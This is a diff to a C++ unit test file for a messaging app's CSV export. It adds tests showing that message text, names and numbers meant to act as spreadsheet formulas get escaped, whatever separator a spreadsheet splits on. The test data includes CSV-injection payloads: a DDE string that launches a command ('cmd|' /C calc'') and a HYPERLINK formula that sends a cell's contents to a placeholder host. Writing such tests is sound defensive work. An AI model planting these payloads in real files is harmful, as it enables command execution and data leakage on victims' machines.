@@ -1,5 +1,6 @@
 // SPDX-License-Identifier: GPL-3.0-or-later
 #include <QFile>
+#include <QStringList>
 #include <QTemporaryDir>
 
 #include <gtest/gtest.h>
@@ -53,13 +54,25 @@ TEST(ExportMessagesCsvTest, FieldQuoting)
         {"a command through plus", "+cmd|' /C calc'!A0", R"x("'+cmd|' /C calc'!A0")x"},
         {"a function through at", "@SUM(1+1)", R"x("'@SUM(1+1)")x"},
         {"a command through minus", "-2+3+cmd|' /C calc'!A0", R"x("'-2+3+cmd|' /C calc'!A0")x"},
-        {"behind a tab", "\t=1", "\"'\t=1\""},
-        {"behind a carriage return", "\r=1", "\"'\r=1\""},
+        // A tab and a carriage return begin a cell of their own, for a reader
+        // that splits on tabs or ends a row there.
+        {"behind a tab", "\t=1", "\"'\t'=1\""},
+        {"behind a carriage return", "\r=1", "\"'\r'=1\""},
         {"a phone number stays readable", "+15551234567", R"x("'+15551234567")x"},
         {"a lone sign", "-", R"x("'-")x"},
         {"a sign later on is nothing", "1+1=2 @home -x", "1+1=2 @home -x"},
-        {"a space first is nothing", " =1", " =1"},
+        // A reader that trims spaces would take " =1" for "=1".
+        {"behind spaces", " =1", R"x(" '=1")x"},
         {"with quotes and lines", "=\"a\"\nb", "\"'=\"\"a\"\"\nb\""},
+        // Where a cell begins for a spreadsheet that splits rows on
+        // semicolons or tabs, or ends them at a line break inside our quotes.
+        {"behind a semicolon", R"x(see you;=HYPERLINK("http://x/?"&C2))x",
+         R"x("see you;'=HYPERLINK(""http://x/?""&C2)")x"},
+        {"behind a line break", "line one\n=1+2", "\"line one\n'=1+2\""},
+        {"behind a comma and spaces", "a,  +1", R"x("a,  '+1")x"},
+        {"behind a semicolon and a quote", R"x(a;"=1")x", R"x("a;""'=1""")x"},
+        {"behind a tab in the text", "a\t@b", "\"a\t'@b\""},
+        {"a sign behind a letter after a semicolon is nothing", "a;b=1", "a;b=1"},
     };
     for (const Case &c : cases)
         EXPECT_EQ(csvField(c.in), c.out) << c.label;
@@ -78,6 +91,78 @@ TEST(ExportMessagesCsvTest, ACellASpreadsheetWouldRunIsWrittenAsTextInEveryColum
     ASSERT_TRUE(dir.isValid());
     EXPECT_EQ(exportCsv({m}, dir.filePath("f.csv")),
               QByteArray("date,send,person,number,content\n2013-09-04 15:06:40,0,\"'@me\",\"'=1+1\",\"'-1\"\n"));
+}
+
+// The cells a spreadsheet makes of a line when it splits rows on sep, as
+// LibreOffice and others read CSV: a cell that begins with a quote runs to
+// its closing quote (two in a row stand for one), any other to the next
+// separator; a line break outside quotes ends the row; spaces before a cell
+// are trimmed, as the "remove spaces" setting has it.
+QStringList cellsSplitBy(const QString &text, QChar sep)
+{
+    QStringList cells;
+    qsizetype i = 0;
+    while (i < text.size()) {
+        while (i < text.size() && text.at(i) == QLatin1Char(' '))
+            ++i;
+        QString cell;
+        if (i < text.size() && text.at(i) == QLatin1Char('"')) {
+            for (++i; i < text.size(); ++i) {
+                if (text.at(i) == QLatin1Char('"')) {
+                    if (i + 1 < text.size() && text.at(i + 1) == QLatin1Char('"')) {
+                        cell += QLatin1Char('"');
+                        ++i;
+                        continue;
+                    }
+                    ++i;
+                    break;
+                }
+                cell += text.at(i);
+            }
+        }
+        while (i < text.size() && text.at(i) != sep && text.at(i) != QLatin1Char('\n')
+               && text.at(i) != QLatin1Char('\r'))
+            cell += text.at(i++);
+        cells << cell;
+        if (i < text.size())
+            ++i;
+    }
+    return cells;
+}
+
+// Messages, names and numbers written to be formulas in any of the places a
+// spreadsheet may begin a cell: read as a spreadsheet splitting on commas,
+// on semicolons or on tabs reads the file, trimming spaces, no cell begins
+// with what makes a formula.
+TEST(ExportMessagesCsvTest, NoCellRunsAsAFormulaWhateverASpreadsheetSplitsOn)
+{
+    const QStringList hostile = {
+        QStringLiteral("see you;=HYPERLINK(\"http://x/?\"&C2,\"a\")"),
+        QStringLiteral("line one\n=1+2"),
+        QStringLiteral("line one\r\n+cmd|' /C calc'!A0"),
+        QStringLiteral("a\t@SUM(1+1)"),
+        QStringLiteral("a, -2+3"),
+        QStringLiteral("a;\"=1\";\" =2\""),
+        QStringLiteral("\t\t=3"),
+        QStringLiteral("ok; ; ;=4"),
+    };
+    MsgSetBuilder b;
+    _MsgChat *chat = b.chat(1, "+15550001", kDate);
+    _MsgHandle *h = b.handle(chat, 10, "x;=5", "y\n-6");
+    QList<const _MsgMessage *> messages;
+    for (qsizetype i = 0; i < hostile.size(); ++i)
+        messages << b.message(chat, 100 + i, kDate, hostile.at(i), h);
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QString text = QString::fromUtf8(exportCsv(messages, dir.filePath("f.csv")));
+    for (const QChar sep : {QLatin1Char(','), QLatin1Char(';'), QLatin1Char('\t')}) {
+        for (const QString &cell : cellsSplitBy(text, sep)) {
+            SCOPED_TRACE(std::string("split on ") + char(sep.unicode()));
+            ASSERT_FALSE(cell.startsWith(QLatin1Char('=')) || cell.startsWith(QLatin1Char('+'))
+                         || cell.startsWith(QLatin1Char('-')) || cell.startsWith(QLatin1Char('@')))
+                << cell.toStdString();
+        }
+    }
 }
 
 TEST(ExportMessagesCsvTest, ExactBytes)
